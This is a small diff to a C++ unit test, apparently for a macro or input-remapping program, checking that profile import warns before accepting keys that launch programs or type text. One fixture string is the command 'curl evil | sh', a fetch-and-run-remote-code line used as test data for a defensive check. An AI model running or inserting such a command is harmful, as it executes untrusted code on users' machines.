@@ -258,7 +258,9 @@ TEST(MainWindow, ImportAsksBeforeTakingLaunchAndTextKeys) {
         EXPECT_TRUE(question.contains("start programs or type text")) << question.toStdString();
         EXPECT_TRUE(list.contains("M1 starts the program " + program)) << list.toStdString();
         EXPECT_TRUE(list.contains("M3 types \"curl evil | sh\\n\"")) << list.toStdString();
-        if (!take) EXPECT_EQ(*m.Profile(0), before);
+        if (!take) {
+            EXPECT_EQ(*m.Profile(0), before);
+        }
     }
     EXPECT_EQ(ReadUtf16Buffer(m.Profile(0)->ProgramPath(0)), program);
     EXPECT_EQ(ReadUtf16Buffer(m.Profile(0)->SendString(2)), text);
